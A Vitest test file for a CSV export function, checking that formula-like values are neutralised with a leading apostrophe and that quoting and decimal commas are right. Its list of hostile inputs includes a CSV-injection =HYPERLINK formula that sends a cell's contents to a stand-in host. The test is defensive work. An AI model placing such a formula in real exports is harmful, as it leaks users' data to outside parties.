import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { csvField, toCsv } from './csv';

/** Names a spreadsheet would run as formulas, or that break naive quoting. */
const HOSTILE = [
  [
    '=HYPERLINK("http://example.test/?d="&B2,"Ver")',
    `'=HYPERLINK("http://example.test/?d="&B2,"Ver")`,
  ],
  ['+1+1', "'+1+1"],
  ['-2', "'-2"],
  ['@SUM(1+1)', "'@SUM(1+1)"],
  ['\t=1+1', "'\t=1+1"],
  ['\r=1+1', "'\r=1+1"],
  ['Jarabe "infantil"; 5 ml', 'Jarabe "infantil"; 5 ml'],
  ['Paracetamol, 1 g', 'Paracetamol, 1 g'],
  ['dos\nlíneas', 'dos\nlíneas'],
  ['Ibuprofeno 600', 'Ibuprofeno 600'],
] as const;

describe('CSV export', () => {
  it.each(HOSTILE)('%j reads back as the text %j, never as a formula', (name, cell) => {
    const text = toCsv([
      ['Dato', 'Valor'],
      [name, 74.8],
    ]);
    const parsed = Papa.parse<string[]>(text, { delimiter: ';', newline: '\r\n' });
    expect(parsed.errors).toEqual([]);
    expect(parsed.data[1]).toEqual([cell, '74,8']);
  });

  it('writes the numbers the app stored as numbers with a decimal comma, unquoted', () => {
    expect([csvField(72.5), csvField(175), csvField(-2)]).toEqual(['72,5', '175', '-2']);
    expect(toCsv([['a', 1.5, 'b,c']])).toBe('a;1,5;"b,c"\r\n');
  });
});
